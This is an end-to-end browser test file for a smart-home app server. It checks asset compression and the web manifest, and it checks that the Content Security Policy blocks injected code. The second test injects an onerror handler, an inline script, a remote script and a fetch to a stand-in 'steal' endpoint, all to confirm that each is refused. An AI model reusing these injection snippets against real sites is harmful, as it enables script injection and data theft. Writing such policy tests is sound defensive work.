/*
 * Drives the built app in Chromium against a local cloud and checks what the app server sends with
 * it. One stack, started once, serves both tests, and each test opens its own browser context and
 * closes it at the end. The first compares the responses of a fresh load with the files in `dist`.
 * The second reads the page's policy, sees that ordinary use breaks none of it, and only then
 * injects code to see it refused.
 */
import { readFileSync, statSync } from 'node:fs';
import { resolve } from 'node:path';
import type { Response } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  cloudGet,
  consentedPhone,
  DEMO,
  passwordToken,
  installations,
  policyViolations,
  screenshot,
  signedInPhone,
  startStack,
  type Stack,
} from './harness';

let stack: Stack;
beforeAll(async () => {
  stack = await startStack();
});
afterAll(async () => {
  // When `startStack` rejects, `stack` is still undefined; the `?.` keeps teardown from adding a
  // second error to the real one.
  await stack?.close();
});

/**
 * The same directory `startStack` serves, so sizes on disk can be compared with sizes received.
 * Both resolve it from the working directory.
 */
const DIST = resolve('dist');
const SUFFIX: Record<string, string> = { br: '.br', gzip: '.gz' };

describe('the app server', () => {
  it('sends the first screen compressed: each script and style sheet costs its brotli or gzip size', async () => {
    const context = await consentedPhone(stack);
    const page = await context.newPage();
    const files: Response[] = [];
    const errors: string[] = [];
    // Attached before `goto`, or the first responses would go unrecorded.
    page.on('response', (response) => {
      if (/\/assets\/.*\.(js|css)$/.test(response.url())) files.push(response);
    });
    page.on('console', (message) => {
      if (message.type() === 'error') errors.push(message.text());
    });
    const answer = await page.goto(stack.app.url);
    await page.getByRole('button', { name: '获取验证码' }).waitFor();
    await page.waitForLoadState('networkidle');
    expect(answer?.headers()['content-encoding']).toMatch(/^(br|gzip)$/);

    // The entry script's file name is read from the built page. If the tag's form changes, `entry`
    // is undefined and the next check fails.
    const entry = /<script type="module" crossorigin src="\.\/assets\/([^"]+)"/.exec(
      readFileSync(resolve(DIST, 'index.html'), 'utf8'),
    )?.[1];
    expect(files.map((file) => file.url())).toContain(`${stack.app.url}assets/${entry}`);
    let transferred = 0;
    let original = 0;
    for (const file of files) {
      // Without its leading slash, `/assets/a.js` becomes `assets/a.js`; with the slash, `resolve`
      // would take it as absolute and drop `DIST`.
      const name = new URL(file.url()).pathname.slice(1);
      const size = statSync(resolve(DIST, name)).size;
      const encoding = file.headers()['content-encoding'];
      const { responseBodySize } = await file.request().sizes();
      // Files of 1024 bytes or less may go out uncompressed, but they still count in both totals.
      if (size > 1024) {
        expect(encoding, name).toMatch(/^(br|gzip)$/);
        // The body on the wire must be exactly as long as the compressed file beside the original,
        // such as `a.js.br` for `br`.
        expect(responseBodySize, name).toBe(statSync(resolve(DIST, name + SUFFIX[encoding])).size);
      }
      transferred += responseBodySize;
      original += size;
    }
    expect(transferred).toBeLessThan(original / 2);

    // The browser takes the manifest, and the icons are there.
    const cdp = await context.newCDPSession(page);
    const manifest = (await cdp.send('Page.getAppManifest')) as {
      url: string;
      errors: unknown[];
      data?: string;
    };
    expect(manifest.url).toBe(`${stack.app.url}manifest.webmanifest`);
    expect(manifest.errors).toEqual([]);
    expect(JSON.parse(manifest.data ?? '{}')).toMatchObject({ name: '岚涧智家', theme_color: '#14274f' });
    const statuses = await page.evaluate(() =>
      Promise.all(
        ['favicon.ico', 'favicon.svg', 'apple-touch-icon.png'].map((f) => fetch(f).then((r) => r.status)),
      ),
    );
    expect(statuses).toEqual([200, 200, 200]);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('keeps the app, its packages, cloud pictures and pushes working under its policy, and refuses injected code', async () => {
    const { context, page, errors } = await signedInPhone(stack);
    // Signing in has already loaded the page, so a reload is what yields a response whose headers
    // can be read.
    const header = (await page.reload())?.headers()['content-security-policy'] ?? '';
    // A browser enforces the header and the meta tag together, so a source missing from either one
    // would be blocked.
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toBe(
      header,
    );
    expect(header).toContain(stack.cloud.url);

    // The banners show their pictures, cached as data URLs; the push gateway's socket is up.
    const { access_token: token } = await passwordToken(stack);
    const banners = await cloudGet<{ content: Array<{ title: string; logoImage: string }> }>(
      stack,
      token,
      '/appbasic/v1/app/news/queryNewsListByBanner?code=main_banner&isBanner=true',
    );
    const banner = banners.content[0];
    expect(banner.logoImage.startsWith(stack.cloud.url)).toBe(true);
    // Polled because the picture may arrive late. A width above 0 shows that the data URL also
    // decoded as an image.
    await expect
      .poll(() =>
        page
          .getByRole('img', { name: banner.title })
          .first()
          .evaluate((img: HTMLImageElement) => img.src.startsWith('data:image/') && img.naturalWidth > 0),
      )
      .toBe(true);
    await expect
      .poll(async () => (await installations(stack, DEMO.phone)).some((i) => i.connected))
      .toBe(true);

    // A plug-in package is verified, then run and styled.
    await page.getByRole('button', { name: /^智能马桶，/ }).tap();
    await page.getByRole('heading', { name: '智能马桶' }).waitFor();
    await expect.poll(() => page.locator('style[data-plugin="K83"]').count()).toBe(1);
    await screenshot(page, 'app-server-panel-under-policy');
    // Refusals pile up in one list per document, so it must be empty here for the later ones to
    // come from the injected code alone.
    expect(await policyViolations(page)).toEqual([]);

    // A picture straight from the cloud loads; what a hostile markup would try (inline code, a
    // script from elsewhere, calls and pictures off-site) does not.
    const outcome = await page.evaluate(async (cloudPicture) => {
      // Resolves in both cases, so a refused picture becomes a result instead of an exception.
      const load = (src: string) =>
        new Promise<string>((done) => {
          const img = new Image();
          img.onload = () => done('loaded');
          img.onerror = () => done('refused');
          img.src = src;
        });
      const w = window as unknown as { __injected?: string };
      // Script tags inserted as markup never run, but event handlers do. `data:,` is no image, so
      // its error event would fire the handler.
      document.body.insertAdjacentHTML(
        'beforeend',
        '<img alt="" src="data:," onerror="window.__injected=\'handler\'">',
      );
      // Unlike one inserted as markup, a script element built this way does run when appended,
      // unless the policy stops it.
      const inline = document.createElement('script');
      inline.textContent = "window.__injected = 'inline'";
      document.body.append(inline);
      const remote = document.createElement('script');
      remote.src = 'https://elsewhere.example/x.js';
      document.body.append(remote);
      const pictures = [await load(cloudPicture), await load('https://tracker.example/pixel.gif')];
      const call = await fetch('https://elsewhere.example/steal').then(
        () => 'sent',
        () => 'refused',
      );
      await new Promise((done) => setTimeout(done, 300));
      return { injected: w.__injected ?? null, call, pictures };
    }, banner.logoImage);
    expect(outcome).toEqual({ injected: null, call: 'refused', pictures: ['loaded', 'refused'] });
    // A host that cannot be reached fails just like a blocked one, so the outcome alone proves
    // little. The directives show that the policy did the refusing: five attempts, with both
    // script elements falling under `script-src-elem`.
    const refused = await policyViolations(page);
    expect(new Set(refused.map((v) => v.directive))).toEqual(
      new Set(['script-src-attr', 'script-src-elem', 'img-src', 'connect-src']),
    );
    // These are uncaught page exceptions, not console messages, so the refusals provoked above do
    // not count.
    expect(errors).toEqual([]);
    await context.close();
  });
});
